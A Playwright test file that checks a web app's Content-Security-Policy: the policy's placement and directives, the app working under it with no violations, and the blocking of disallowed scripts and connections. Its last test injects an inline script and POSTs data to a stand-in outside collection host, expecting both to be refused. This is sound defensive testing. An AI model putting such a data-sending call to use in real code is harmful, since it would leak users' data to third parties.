/**
 * The web export's Content-Security-Policy, in the web build against the stand-in: the page
 * carries it first in its head and runs no script of its own; the app works under it (sign-in,
 * Home with its pictures and fonts, a statement downloaded, a request filed) without one
 * violation; and a script or a connection the policy does not allow is refused.
 */
import assert from "node:assert/strict";
import { readFileSync } from "node:fs";
import { join } from "node:path";
import { test } from "@playwright/test";

import type { Page } from "playwright-core";

import { sharedExportDir } from "./harness";
import { harnessOfFile } from "./harnessOfFile";
import { fillRequest, openTab, shown, signInToHome } from "./memberSteps";

const harness = harnessOfFile();

/** The policy the export's page carries, directive by directive. */
function exportPolicy(): Map<string, string[]> {
  const page = readFileSync(join(sharedExportDir, "index.html"), "utf8");
  const found = /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(page);
  assert.ok(found, "the page carries a Content-Security-Policy meta element");
  return new Map(
    found[1].split(";").map((directive) => {
      const [name, ...sources] = directive.trim().split(/\s+/);
      return [name, sources];
    }),
  );
}

/** Every violation of the policy the page reports, from its first script on. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener("securitypolicyviolation", (event) =>
      seen.push(`${event.violatedDirective} ${event.blockedURI}`),
    );
  });
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
}

test("the export's page carries the policy first and no inline script", () => {
  const page = readFileSync(join(sharedExportDir, "index.html"), "utf8");
  const head = page.slice(page.indexOf("<head>"), page.indexOf("</head>"));
  assert.match(
    head,
    /^<head>\s*<meta charset="utf-8" \/>\s*<meta http-equiv="Content-Security-Policy"/,
  );
  // Scripts come from files of the export, never written into the page.
  for (const [script] of page.matchAll(/<script[^>]*>[^<]*<\/script>/g)) {
    assert.match(script, /^<script src="\/_expo\/[^"]+" defer><\/script>$/);
  }
  const policy = exportPolicy();
  assert.deepEqual(policy.get("script-src"), ["'self'"]);
  assert.deepEqual(policy.get("default-src"), ["'self'"]);
  assert.deepEqual(policy.get("object-src"), ["'none'"]);
  // A development build's export: its stand-in, on whatever port this machine gives it.
  assert.ok(policy.get("connect-src")?.includes("http://127.0.0.1:*"));
});

test("the app works under it: sign-in, Home, a statement downloaded, a request filed", async () => {
  await harness.resetBackend();
  const { page, errors, consoleErrors } = await harness.newPage();
  const violations = await watchViolations(page);
  await signInToHome(page, harness);
  // The news pictures come from the content service, the faces from the export.
  await page.waitForFunction(() =>
    Array.from(document.images).some((image) => image.complete && image.naturalWidth > 0),
  );
  assert.ok(await page.evaluate(() => document.fonts.check('1em "spaceGroteskBold"')));

  await shown(page, "home-refunds-more").click();
  const [download] = await Promise.all([
    page.waitForEvent("download"),
    shown(page, "refund-0-download").click(),
  ]);
  assert.match(download.suggestedFilename(), /^Remboursement_972001001_D26-\d{7}\.pdf$/);

  await openTab(page, "Requests");
  await shown(page, "request-card-0").waitFor();
  await fillRequest(page, "Sous la politique de sécurité");
  await page.getByRole("button", { name: "Valider" }).click();
  await page.getByTestId("request-form").waitFor({ state: "detached" });
  await harness.screenshot(page, "csp-01-request-filed");

  assert.deepEqual(await violations(), []);
  assert.deepEqual(errors, []);
  assert.deepEqual(consoleErrors, []);
  await page.context().close();
});

test("refuses a script written into the page and a connection to another origin", async () => {
  await harness.resetBackend();
  const { page } = await harness.newPage();
  const violations = await watchViolations(page);
  await page.goto(harness.appUrl);
  await page.getByTestId("login-email").waitFor();
  const outcome = await page.evaluate(async () => {
    const script = document.createElement("script");
    script.textContent = "window.__inlineRan = true;";
    document.head.appendChild(script);
    let reached = true;
    try {
      await fetch("https://ailleurs.example.org/collecte", { method: "POST", body: "x" });
    } catch {
      reached = false;
    }
    return {
      inlineRan: (window as unknown as { __inlineRan?: boolean }).__inlineRan === true,
      reached,
    };
  });
  assert.deepEqual(outcome, { inlineRan: false, reached: false });
  const seen = await violations();
  assert.ok(
    seen.some((line) => line.startsWith("script-src")),
    seen.join("\n"),
  );
  assert.ok(
    seen.some((line) => line.startsWith("connect-src https://ailleurs.example.org")),
    seen.join("\n"),
  );
  await page.context().close();
});
